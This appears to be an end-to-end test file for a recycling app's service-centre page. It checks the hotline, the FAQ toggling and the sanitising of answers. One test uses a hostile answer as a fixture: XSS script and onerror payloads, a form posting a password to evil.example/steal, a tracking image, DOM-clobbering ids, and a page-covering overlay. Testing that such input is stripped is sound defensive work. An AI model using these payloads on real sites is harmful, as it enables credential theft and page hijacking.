// The service centre: hours, the hotline from the settings, and the common questions.
import { describe, expect, it } from 'vitest'
import { e2eSuite, screenshot, bridgeCalls } from './harness'

const app = e2eSuite()
const QUESTIONS = '/recycle/clientProgram/home/oneKeyRecycle'

describe('service centre', () => {
  it('shows the hours and questions, dials the hotline of the settings, and cleans rich answers', async () => {
    app.sandbox.reset()
    const { page, errors } = await app.open({
      route: 'pages/tabBar/kefu/kefu',
      settings: { HOTLINE_DIAL: '400-123-4567', HOTLINE_DISPLAY: '400-123-4567' },
    })
    await page.waitForSelector('.faq')
    expect(app.sandbox.sent(QUESTIONS)[0].body).toEqual({ id: 27 })
    const text = await page.locator('.kefu').innerText()
    expect(text).toContain('人工客服工作时间为9:30-18:30，如遇咨询高峰期回复有延迟。')
    expect(text).toContain('电话客服')
    expect(text).toContain('400-123-4567')
    expect(text).toContain('常见问题')
    const questions = await page.locator('.faq__text').allInnerTexts()
    expect(questions.length).toBe(5)

    await page.locator('.kefu-btn', { hasText: '电话客服' }).click()
    // The screen shows the number with its dashes, but the dialler gets bare digits: 400-123-4567
    // becomes 4001234567.
    expect((await bridgeCalls(page, 'phone.call')).map((c) => c.args[0])).toEqual(['4001234567'])

    // Open every answer: the rich ones keep their markup but lose scripts and handlers.
    for (const q of await page.locator('.faq__q').all()) await q.click()
    expect(await page.locator('.faq__a').count()).toBe(5)
    expect(await page.locator('.faq__a b').first().innerText()).toContain('旧衣服')
    expect(await page.locator('.faq__a [onerror]').count()).toBe(0)
    // A missing attribute alone would not show that nothing ran in the meantime, so the mark a
    // script could have left is checked too.
    expect(await page.evaluate(() => (window as any).__xss)).toBeUndefined()
    // A second tap closes that answer and leaves the other four open, so the questions work
    // independently of one another.
    await page.locator('.faq__q').nth(0).click()
    expect(await page.locator('.faq__a').count()).toBe(4)
    // Closes the remaining four and then opens the first again, so the screenshot shows a single
    // open answer.
    await page.locator('.faq__q').nth(1).click()
    await page.locator('.faq__q').nth(2).click()
    await page.locator('.faq__q').nth(3).click()
    await page.locator('.faq__q').nth(4).click()
    await page.locator('.faq__q').nth(0).click()
    // Decodes the pictures before the screenshot. A picture that fails to decode is caught, or it
    // would reject the whole wait.
    await page.evaluate(() => Promise.all([...document.images].map((i) => i.decode().catch(() => undefined))))
    await screenshot(page, 'kefu')
    expect(errors).toEqual([])
  })

  it('shows only the text and allowed pictures of a hostile answer, and changes nothing outside it', async () => {
    app.sandbox.reset()
    const origin = app.sandbox.url
    // Each piece tries something different: restyling the page, covering the screen, a form, a
    // picture from elsewhere, an id and name that match globals, a link that targets the top
    // window, and scripts. The second picture comes from the sandbox's own address and is the one
    // expected to stay.
    const answer = [
      '<style>#app{display:none} body{background:red}</style>',
      '<div style="position:fixed;inset:0;z-index:99999;background:#000">盖住全屏</div>',
      '<form action="https://evil.example/steal"><input name="pw" value="x"><button>提交</button></form>',
      '<img src="http://evil.example/track.png">',
      `<img id="__app" name="__scanResult" src="${origin}/img/llz-icon-cloth.png">`,
      '<a href="https://www.example.com/faq" target="_top">详情</a>',
      '<p>可回收<b>旧衣服</b></p><script>window.__xss = 1</script><img src="x" onerror="window.__xss = 2">',
    ].join('')
    app.sandbox.state.serviceQuestions = [{ question: '能回收什么？', answer }]
    const { page, errors } = await app.open({ route: 'pages/tabBar/kefu/kefu' })
    // Taken while the answer is still closed, as the state to compare with. The keys are sorted so
    // that their order cannot cause a difference.
    const before = await page.evaluate(() => ({ keys: Object.keys(window).sort(), app: getComputedStyle(document.getElementById('app')!).display, bg: getComputedStyle(document.body).backgroundColor }))
    await page.locator('.faq__q').click()
    const box = page.locator('.faq__a')
    await box.waitFor()
    // The words of the block, the button, the link and the paragraph remain as plain text, while
    // the contents of the style and script tags are gone.
    expect(await box.innerText()).toBe('盖住全屏提交\n详情\n\n可回收旧衣服')
    // One of the three pictures is left. An absent id reads as an empty string, but getAttribute
    // gives null for an absent name, hence the two different values.
    expect(await box.locator('img').evaluateAll((imgs) => imgs.map((i) => [i.getAttribute('src'), i.id, i.getAttribute('name')]))).toEqual([[origin + '/img/llz-icon-cloth.png', '', null]])
    expect(await box.locator('style, div, form, input, button, [style], [class], [id]').count()).toBe(0)
    // Elements with an id or name can be reached as properties of window or document without being
    // listed by Object.keys(window), so the four names are looked up one by one besides the key
    // list.
    const after = await page.evaluate(() => ({
      keys: Object.keys(window).sort(),
      app: getComputedStyle(document.getElementById('app')!).display,
      bg: getComputedStyle(document.body).backgroundColor,
      named: [(window as any).__app, (window as any).__scanResult, (document as any).__app, (document as any).__scanResult],
      // The question row above the answer is still the topmost element at its place.
      top: ((r) => document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)?.closest('.faq__q') != null)(document.querySelector('.faq__q')!.getBoundingClientRect()),
    }))
    // Spreading the earlier state demands the same keys, display and background as before the
    // answer was opened.
    expect(after).toEqual({ ...before, named: [undefined, undefined, undefined, undefined], top: true })
    // A tap on the link opens it outside the app; the app stays where it is.
    await box.locator('a').click()
    // The link asks for the top window, yet the address must reach the bridge while the page keeps
    // its own route.
    expect((await bridgeCalls(page, 'system.openUrl')).map((c) => c.args[0])).toEqual(['https://www.example.com/faq'])
    expect(page.url()).toContain('#/pages/tabBar/kefu/kefu')
    expect(app.sandbox.sent('/track.png')).toHaveLength(0)
    expect(await page.evaluate(() => (window as any).__xss)).toBeUndefined()
    await screenshot(page, 'kefu-hostile-answer')
    expect(errors).toEqual([])
  })

  it('keeps the heading over an empty list when the questions are refused', async () => {
    app.sandbox.reset()
    // null makes the sandbox refuse the questions, which is a different case from an empty list.
    app.sandbox.state.serviceQuestions = null
    const { page, errors } = await app.open({ route: 'pages/tabBar/kefu/kefu' })
    await page.waitForSelector('.kefu-faq__title')
    // Without this wait the zero count below could be read before the page had even asked.
    await expect.poll(() => app.sandbox.sent(QUESTIONS).length).toBe(1)
    expect(await page.locator('.faq').count()).toBe(0)
    expect(errors).toEqual([])
  })
})
